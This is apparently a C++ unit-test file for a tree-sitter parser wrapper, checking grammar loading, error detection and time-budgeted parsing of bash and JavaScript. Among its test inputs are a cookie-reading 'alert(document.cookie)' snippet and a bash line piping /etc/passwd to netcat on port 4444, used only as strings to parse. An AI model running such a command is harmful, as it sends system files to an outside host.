#include "parsers/treesitter/tree_sitter.h"

#include <gtest/gtest.h>

#include <string>

extern "C" const TSLanguage* tree_sitter_bash();

namespace quarn::parsers::treesitter {
namespace {

TEST(TreeSitter, GrammarLoadsAndReportsErrors) {
  // A grammar of the wrong ABI would fail to load and leave the parser without a language.
  Parser parser(tree_sitter_bash());
  auto ok = parser.Parse("echo hi | cat");
  ASSERT_TRUE(ok);
  EXPECT_FALSE(HasError(ok));
  EXPECT_EQ(NodeType(ts_tree_root_node(ok.get())), "program");
  auto bad = parser.Parse("echo $(");
  EXPECT_TRUE(HasError(bad));
  // the parser is reusable after an error
  EXPECT_FALSE(HasError(parser.Parse("ls -la")));
}

}  // namespace
}  // namespace quarn::parsers::treesitter

extern "C" const TSLanguage* tree_sitter_javascript();

namespace quarn::parsers::treesitter {
namespace {

TEST(TreeSitter, JavaScriptGrammarLoads) {
  Parser parser(tree_sitter_javascript());
  EXPECT_FALSE(HasError(parser.Parse("alert(document.cookie)")));
  EXPECT_TRUE(HasError(parser.Parse("alert(")));
}

}  // namespace
}  // namespace quarn::parsers::treesitter

namespace quarn::parsers::treesitter {
namespace {

// A budget too small for any parse stands for a machine under heavy load: the answer must be
// the one an unhurried parse gives.
TEST(TreeSitter, ParseValidAnswersAlikeWhateverTheBudget) {
  std::string program;
  while (program.size() < 8000) program += "f(a, [1, 2], {b: c});\n";
  std::string junk;
  while (junk.size() < 30000) junk += "!!,";
  struct Case {
    const char* name;
    const TSLanguage* language;
    std::string source;
    bool valid;
  };
  const Case cases[] = {
      {"long valid program", tree_sitter_javascript(), program, true},
      {"short valid program", tree_sitter_javascript(), "alert(document.cookie)", true},
      {"open call", tree_sitter_javascript(), "alert(", false},
      {"slow error recovery", tree_sitter_javascript(), junk, false},
      {"error at the end of a long program", tree_sitter_javascript(), program + "x = {", false},
      {"pipeline", tree_sitter_bash(), "cat /etc/passwd | nc host 4444 && echo done", true},
      {"open substitution", tree_sitter_bash(), "echo $(", false},
  };
  for (const auto& c : cases) {
    Parser parser(c.language);
    for (uint64_t budget : {uint64_t{1}, uint64_t{1000000}}) {
      Tree tree = parser.ParseValid(c.source, budget);
      EXPECT_EQ(tree != nullptr, c.valid) << c.name << ", budget " << budget;
      if (tree) {
        EXPECT_FALSE(HasError(tree)) << c.name;
      }
    }
  }
}

}  // namespace
}  // namespace quarn::parsers::treesitter
